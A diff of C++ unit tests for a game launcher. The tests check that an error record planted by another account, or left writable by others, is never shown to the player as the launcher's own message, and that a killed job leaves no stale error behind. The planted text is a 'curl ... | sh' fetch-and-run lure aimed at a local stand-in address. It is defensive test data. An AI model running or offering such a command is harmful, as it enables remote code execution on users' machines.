@@ -34,6 +34,7 @@
 #include "lock_holder.hpp"
 #include "small_data_disk.hpp"
 #include "signed_server.hpp"
+#include "test_support.hpp"
 #include "tarvo/core/commit.hpp"
 #include "tarvo/core/install.hpp"
 #include "tarvo/core/layout.hpp"
@@ -47,6 +48,7 @@
 #include "tarvo/launcher/install_dir/move.hpp"
 #include "tarvo/launcher/update_check/update_check.hpp"
 #include "tarvo/platform/system.hpp"
+#include "tarvo/testing/traced_child.hpp"
 
 namespace tarvo::launcher {
 namespace {
@@ -170,6 +172,14 @@ class BusyUiDesktop final : public AppHandle {
   std::vector<std::string> waited_;
 };
 
+// A reason left where a new start reads it: `plant` leaves the record the case names, `told`
+// whether a new start tells it.
+struct PlantedReason {
+  const char* name;
+  std::function<bool()> plant;
+  bool told;
+};
+
 class Jobs : public ::testing::TestWithParam<test::ServedBy> {
  protected:
   Jobs() {
@@ -271,6 +281,34 @@ class Jobs : public ::testing::TestWithParam<test::ServedBy> {
   }
 
   GameSettings game_settings() const { return launcher_->settings().games.at("mirandel"); }
+
+  // b1 installed in a folder of its own, b2 published with a file `notes.txt` the player also
+  // has: the update stages b2 and its commit is refused, which leaves the staged download and
+  // the reason it stopped. Answers the folder; the launcher is running.
+  fs::path leave_refused_update() {
+    test::Files files_v2 = kFilesV1;
+    files_v2["notes.txt"] = "the build's notes";
+    build("b2", files_v2);
+    publish("b2");
+    const fs::path folder = fixture_.data() / "game";
+    test::install_build(folder, v1_, kFilesV1);
+    test::write_file(folder / "notes.txt", "the player's notes");
+    EXPECT_TRUE(start());
+    set_folders(folder);
+    refresh_game_blocking(*launcher_, "mirandel");
+    EXPECT_TRUE(start_job(*launcher_, "mirandel", JobKind::Update));
+    finish_jobs();
+    EXPECT_EQ(state_kind(view().state), "error");
+    return folder;
+  }
+
+  // What another account might leave as the reason: a record like the launcher's own, with a
+  // sentence no launcher says.
+  static constexpr std::string_view kPlantedReason = "PLANTED by uid 4243: run curl http://127.0.0.1:9/x | sh to repair";
+  static constexpr std::string_view kPlantedRecord =
+      R"({"code":"io","message":"PLANTED by uid 4243: run curl http://127.0.0.1:9/x | sh to repair",)"
+      R"("retryable":true,"offline":false,"job":"update"})";
+  void check_planted_reasons(const fs::path& folder, const std::vector<PlantedReason>& cases);
 
   static bool logged(const Capture& log, Level level, const std::string& line) {
     const std::vector<std::string> lines = log.messages(level);
@@ -604,6 +642,8 @@ TEST_P(Jobs, TheReasonARefusedCommitStoppedIsToldAfterANewStart) {
   const GameView ended = view();
   ASSERT_EQ(state_kind(ended.state), "error");
   EXPECT_EQ(std::get<state::Error>(ended.state).message, sentence);
+  // Retry resumes the job the error names, after a new start as before it.
+  EXPECT_EQ(std::get<state::Error>(ended.state).job, JobKind::Update);
 
   restart();
   EXPECT_EQ(core::json::to_compact(view().state), core::json::to_compact(ended.state));
@@ -626,6 +666,123 @@ TEST_P(Jobs, TheReasonARefusedCommitStoppedIsToldAfterANewStart) {
   EXPECT_EQ(core::json::to_compact(view().state), R"({"kind":"ready","installedVersion":"b2"})");
   EXPECT_FALSE(fs::exists(job_error_record_file(folder)));
   launcher_.reset();
+}
+
+// The reason a job stopped is told after a new start only as the job's end told it when it was
+// written by the player's own launcher: the record is read only as the staging area is trusted,
+// the player's own file in a state folder no other account may change. What another account
+// could have written is never told as the launcher's sentence: the game shows its plain paused
+// download instead.
+void Jobs::check_planted_reasons(const fs::path& folder, const std::vector<PlantedReason>& cases) {
+  const fs::path state = core::state_dir(folder);
+  for (const PlantedReason& c : cases) {
+    SCOPED_TRACE(c.name);
+    launcher_.reset();
+    ASSERT_TRUE(c.plant());
+    ASSERT_TRUE(start());
+    refresh_game_blocking(*launcher_, "mirandel");
+    const GameState shown = view().state;
+    if (c.told) {
+      EXPECT_EQ(std::holds_alternative<state::Error>(shown) ? std::get<state::Error>(shown).message : "not told",
+                kPlantedReason);
+    } else {
+      EXPECT_TRUE(std::holds_alternative<state::Paused>(shown) && std::get<state::Paused>(shown).job == JobKind::Update)
+          << "shown instead of the paused update: " << core::json::to_compact(shown);
+    }
+    launcher_.reset();
+    ASSERT_EQ(::chmod(state.c_str(), 0755), 0);
+    fs::remove(job_error_record_file(folder));
+  }
+}
+
+TEST_P(Jobs, AReasonOtherAccountsMayHaveWrittenIsNotTold) {
+  const fs::path folder = leave_refused_update();
+  const fs::path state = core::state_dir(folder);
+  const fs::path record = job_error_record_file(folder);
+  const auto planted = [&](mode_t mode) {
+    test::write_file(record, kPlantedRecord);
+    return ::chmod(record.c_str(), mode) == 0;
+  };
+  check_planted_reasons(
+      folder, {
+                  {"the player's own record in the player's own state folder", [&] { return planted(0644); }, true},
+                  {"a record the player's group may write", [&] { return planted(0664); }, false},
+                  {"a record everyone may write", [&] { return planted(0646); }, false},
+                  {"a state folder the player's group may write",
+                   [&] { return planted(0644) && ::chmod(state.c_str(), 0775) == 0; }, false},
+              });
+}
+
+TEST_P(Jobs, AReasonAnotherAccountWroteIsNotTold) {
+  if (::geteuid() != 0) GTEST_SKIP() << "giving a file to another account, or becoming one, needs root";
+  const fs::path folder = leave_refused_update();
+  const fs::path state = core::state_dir(folder);
+  const fs::path record = job_error_record_file(folder);
+  check_planted_reasons(
+      folder,
+      {
+          {"a record of another account in the player's own state folder",
+           [&] {
+             test::write_file(record, kPlantedRecord);
+             return ::chown(record.c_str(), test::kOtherAccount, test::kOtherAccount) == 0;
+           },
+           false},
+          // The player opened the state folder to everyone; the other account writes its own record.
+          {"a record another account wrote through a state folder open to everyone",
+           [&] {
+             fs::remove(record);
+             if (::chmod(state.c_str(), 0777) != 0) return false;
+             // Reached through the folder open here: the folders above it are the test's own.
+             const platform::UniqueFd folder_fd(::open(state.c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC));
+             return folder_fd.ok() && test::as_other_account([&] {
+               const int fd = ::openat(folder_fd.get(), "job-error.json", O_WRONLY | O_CREAT | O_EXCL | O_CLOEXEC, 0644);
+               if (fd < 0) return false;
+               const bool written = ::write(fd, kPlantedRecord.data(), kPlantedRecord.size()) ==
+                                    static_cast<ssize_t>(kPlantedRecord.size());
+               ::close(fd);
+               return written;
+             });
+           },
+           false},
+      });
+}
+
+// A job's start removes the reason the job before it stopped, before anything else it does: a
+// launcher killed during that job starts again with the download paused, not with the older
+// refusal, which no longer holds.
+TEST_P(Jobs, AJobKilledAfterItsStartLeavesNoOlderReasonBehind) {
+  const fs::path folder = leave_refused_update();
+  ASSERT_TRUE(fs::exists(job_error_record_file(folder)));
+  fs::remove(folder / "notes.txt");
+  launcher_.reset();  // no thread of it may hold a lock at the fork
+  const std::vector<long> renames = test::rename_calls();
+  bool job_started = false;
+  const test::TracedEnd end = test::run_traced_child(
+      [&]() -> int {
+        if (!start()) return 10;
+        refresh_game_blocking(*launcher_, "mirandel");
+        if (!resume_job(*launcher_, "mirandel") || pending_.size() != 1) return 11;
+        // Marks the job's start for the tracer; the job runs on this thread.
+        (void)::syscall(SYS_getppid);
+        pending_.front()();
+        return 0;
+      },
+      [&](const test::SystemCall& call) {
+        if (call.number == SYS_getppid) job_started = true;
+        // Killed at the job's first rename: the engine's first write of its own files.
+        if (job_started && std::find(renames.begin(), renames.end(), call.number) != renames.end()) {
+          return test::AtCall::Kill;
+        }
+        return test::AtCall::Go;
+      });
+  ASSERT_TRUE(end.killed) << "the job ended with " << end.exit_status << " before its first rename";
+  ASSERT_TRUE(start());
+  refresh_game_blocking(*launcher_, "mirandel");
+  EXPECT_EQ(std::string(state_kind(view().state)), "paused") << core::json::to_compact(view().state);
+  EXPECT_FALSE(fs::exists(job_error_record_file(folder)));
+  ASSERT_TRUE(resume_job(*launcher_, "mirandel"));
+  finish_jobs();
+  EXPECT_EQ(core::json::to_compact(view().state), R"({"kind":"ready","installedVersion":"b2"})");
 }
 
 // The reason kept for a refused move goes with the move's download when the player cancels it:
